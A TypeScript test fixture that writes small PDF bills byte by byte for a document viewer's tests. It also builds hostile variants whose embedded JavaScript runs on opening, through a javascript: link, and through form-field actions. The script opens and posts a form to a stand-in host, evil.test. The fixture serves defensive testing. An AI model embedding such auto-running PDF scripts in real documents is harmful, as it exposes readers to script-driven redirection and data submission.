// Small PDF documents for the viewer's tests, written out byte by byte: bills of any length, and bills that carry
// what a hostile document would (scripts run on opening, a javascript: link, a form whose fields run scripts).

/** What a test document holds beyond its pages. Extra objects are numbered from 4 on, in order (`ref(0)` is 4). */
export type PdfParts = {
  pages: number;
  /** More entries of the document catalog. */
  catalog?: string;
  /** More entries of a page's dictionary. */
  page?: (number: number) => string;
  /** Further objects, referred to as `ref(i)`. */
  extra?: string[];
};

export const ref = (index: number): string => `${4 + index} 0 R`;

/** One page's drawing: the red heading bar, the title and the page number. */
function pageContent(number: number, pages: number): string {
  return [
    '0.78 0.06 0.18 rg 0 752 612 40 re f',
    'BT /F1 22 Tf 1 1 1 rg 56 772 Td (Kelmora) Tj ET',
    'BT /F1 16 Tf 0 0 0 rg 56 700 Td (Your bill) Tj ET',
    `BT /F1 11 Tf 0 0 0 rg 56 676 Td (Page ${number} of ${pages}) Tj ET`,
  ].join('\n');
}

/** A PDF of these parts, its cross-reference table at the right byte offsets. */
export function pdfDocument({ pages, catalog = '', page = () => '', extra = [] }: PdfParts): Uint8Array {
  const firstPage = 4 + extra.length;
  const pageIds = Array.from({ length: pages }, (_, index) => firstPage + index * 2);
  const objects: string[] = [
    `<< /Type /Catalog /Pages 2 0 R ${catalog} >>`,
    `<< /Type /Pages /Kids [${pageIds.map((id) => `${id} 0 R`).join(' ')}] /Count ${pages} >>`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
    ...extra,
  ];
  pageIds.forEach((id, index) => {
    const content = pageContent(index + 1, pages);
    objects.push(
      `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Resources << /Font << /F1 3 0 R >> >> ` +
        `/Contents ${id + 1} 0 R ${page(index + 1)} >>`,
      `<< /Length ${content.length} >>\nstream\n${content}\nendstream`,
    );
  });
  const parts: string[] = ['%PDF-1.7\n'];
  let length = parts[0].length;
  const offsets: number[] = [];
  objects.forEach((body, index) => {
    offsets.push(length);
    const text = `${index + 1} 0 obj\n${body}\nendobj\n`;
    parts.push(text);
    length += text.length;
  });
  const xref = length;
  parts.push(`xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`);
  for (const offset of offsets) parts.push(`${String(offset).padStart(10, '0')} 00000 n \n`);
  parts.push(`trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`);
  // Every character written is ASCII, so each is one byte.
  return Uint8Array.from(parts.join(''), (char) => char.charCodeAt(0));
}

/**
 * What the hostile documents' scripts try: a dialog, opening and posting to another site, and a mark on the page
 * that would show a script ran there.
 */
export const HOSTILE_SCRIPT =
  "app.alert('script ran'); app.launchURL('https://evil.test/launch', true); " +
  "this.submitForm('https://evil.test/submit'); window.__pdfScriptRan = true;";

const action = `<< /S /JavaScript /JS (${HOSTILE_SCRIPT}) >>`;

/** The hostile documents, by what they carry. */
export const HOSTILE_DOCUMENTS: Record<string, PdfParts> = {
  'scripts run on opening': {
    pages: 2,
    // The document's open action, its named scripts, its closing action and the page's own opening action.
    catalog: `/OpenAction ${ref(0)} /Names << /JavaScript << /Names [(onOpen) ${ref(1)}] >> >> /AA << /WC ${ref(0)} >>`,
    page: (number) => (number === 1 ? `/AA << /O ${ref(0)} /C ${ref(0)} >>` : ''),
    extra: [action, action],
  },
  'a javascript: link': {
    pages: 1,
    page: () => `/Annots [${ref(0)} ${ref(1)}]`,
    extra: [
      `<< /Type /Annot /Subtype /Link /Rect [56 600 556 640] /Border [0 0 0] /A << /S /URI /URI (javascript:${HOSTILE_SCRIPT}) >> >>`,
      `<< /Type /Annot /Subtype /Link /Rect [56 540 556 580] /Border [0 0 0] /A ${action} >>`,
    ],
  },
  'a form whose fields run scripts': {
    pages: 1,
    catalog: `/AcroForm << /Fields [${ref(0)} ${ref(1)}] /NeedAppearances true >>`,
    page: () => `/Annots [${ref(0)} ${ref(1)}]`,
    extra: [
      `<< /Type /Annot /Subtype /Widget /FT /Tx /T (amount) /V (12.50) /Rect [56 600 556 640] /F 4 ` +
        `/AA << /K ${action} /F ${action} /V ${action} /C ${action} /Fo ${action} >> >>`,
      `<< /Type /Annot /Subtype /Widget /FT /Btn /Ff 65536 /T (pay) /Rect [56 540 556 580] /F 4 ` +
        `/A ${action} /AA << /U ${action} /D ${action} /E ${action} >> >>`,
    ],
  },
};
